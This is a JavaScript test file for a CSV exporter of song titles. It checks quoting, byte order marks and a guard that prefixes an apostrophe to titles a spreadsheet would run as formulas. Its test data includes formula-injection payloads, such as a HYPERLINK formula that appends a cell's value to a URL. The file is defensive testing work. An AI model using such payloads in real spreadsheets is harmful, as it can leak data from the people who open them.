// csvText: the file a spreadsheet opens: UTF-8 with a byte order mark, RFC 4180 quoting, no
// cell that runs as a formula.
import assert from 'node:assert/strict';
import {test} from 'node:test';
import {csvText} from '../src/files/csv_file.js';
import {csvCells, readWithLibreOffice, sofficeMissing, trimmingCsvImport} from './spreadsheet.mjs';

const rows = (text) => text.replace(/^\ufeffnumber,title\r\n/, '');

test('a byte order mark, the header, then a row per song with CRLF', () => {
  assert.equal(csvText([700001, 12], ['Moon River', '夜空ノムコウ']),
    '\ufeffnumber,title\r\n700001,Moon River\r\n12,夜空ノムコウ\r\n');
  assert.equal(csvText([], []), '\ufeffnumber,title\r\n');
  assert.equal(new TextEncoder().encode(csvText([], [])).subarray(0, 3).join(), '239,187,191');
});

test('the songs of `order`, in its order', () => {
  assert.equal(rows(csvText([1, 2, 3], ['a', 'b', 'c'], [2, 0])), '3,c\r\n1,a\r\n');
  assert.equal(rows(csvText([1, 2, 3], ['a', 'b', 'c'], [])), '');
});

test('fields are quoted as RFC 4180 asks', () => {
  const cases = [
    ['plain title', 'plain title'],
    ['Quizás, quizás', '"Quizás, quizás"'],
    ['say "hello"', '"say ""hello"""'],
    ['"', '""""'],
    ['two\r\nlines', '"two\r\nlines"'],
    ['line\nfeed', '"line\nfeed"'],
    ['carriage\rreturn', '"carriage\rreturn"'],
    ['', ''],
  ];
  for (const [title, field] of cases) assert.equal(rows(csvText([1], [title])), `1,${field}\r\n`, title);
});

test('a title that a spreadsheet would run as a formula starts with an apostrophe', () => {
  const cases = [
    ['=HYPERLINK("http://example.com/?"&A1,"click")', '"\'=HYPERLINK(""http://example.com/?""&A1,""click"")"'],
    ['=1+1', "'=1+1"],
    ['+1', "'+1"],
    ['-1', "'-1"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\tcmd', "'\tcmd"],
    ['\rcmd', '"\'\rcmd"'],
    ['a=1', 'a=1'], // only at the start
    ["'quoted'", "'quoted'"],
    ['1+1', '1+1'],
    ['Mr. =', 'Mr. ='],
  ];
  for (const [title, field] of cases) assert.equal(rows(csvText([1], [title])), `1,${field}\r\n`, title);
});

test('blanks before the sign do not keep a title from the guard', () => {
  // Each blank, then a formula: the apostrophe comes first, before the blanks.
  const blanks = [' ', '   ', '\u3000', '\u00a0', '\u2003', '\u202f', '\u205f', '\u1680', '\u2028', '\u0085', '\t', ' \t ',
    '\u200b', '\ufeff', '\u3000 \u00a0',
    // The zero widths from the first to the last (U+200B to U+200D), the word joiner, and the
    // Mongolian vowel separator, a blank until Unicode 6.3, which a trim may still take.
    '\u200c', '\u200d', '\u2060', '\u180e'];
  for (const blank of blanks) {
    for (const sign of ['=', '+', '-', '@']) {
      const title = `${blank}${sign}1+1`;
      const field = rows(csvText([1], [title])).slice(2, -2);
      assert.equal(field.replace(/^"|"$/g, ''), `'${title}`, JSON.stringify(title));
    }
  }
  // Blanks before anything else stay as they are.
  for (const title of [' 1+1', '\u3000愛', ' a=1', '\u3000']) assert.equal(rows(csvText([1], [title])), `1,${title}\r\n`, title);
});

test('LibreOffice, trimming spaces and evaluating formulas, runs none of the titles', {skip: sofficeMissing || false}, () => {
  const titles = ['=1+1', ' =1+1', '  +1+1', '\u3000=1+1', '\t=1+1', '@SUM(1,1)', '-1+1', 'Moon River', '乾杯'];
  const text = csvText(titles.map((_, at) => 700001 + at), titles);
  const {'songs.csv': read} = readWithLibreOffice({'songs.csv': new TextEncoder().encode(text)}, {infilter: trimmingCsvImport});
  const [header, ...rows] = csvCells(read);
  assert.deepEqual(header, [{text: 'number'}, {text: 'title'}]);
  // Each guarded title is the text it was, with the guard (and trimmed); none became a number.
  const guarded = ["'=1+1", "' =1+1", "'  +1+1", "'\u3000=1+1", "'\t=1+1", "'@SUM(1,1)", "'-1+1", 'Moon River', '乾杯'];
  assert.deepEqual(rows, guarded.map((title, at) => [{number: 700001 + at}, {text: title}]));
});
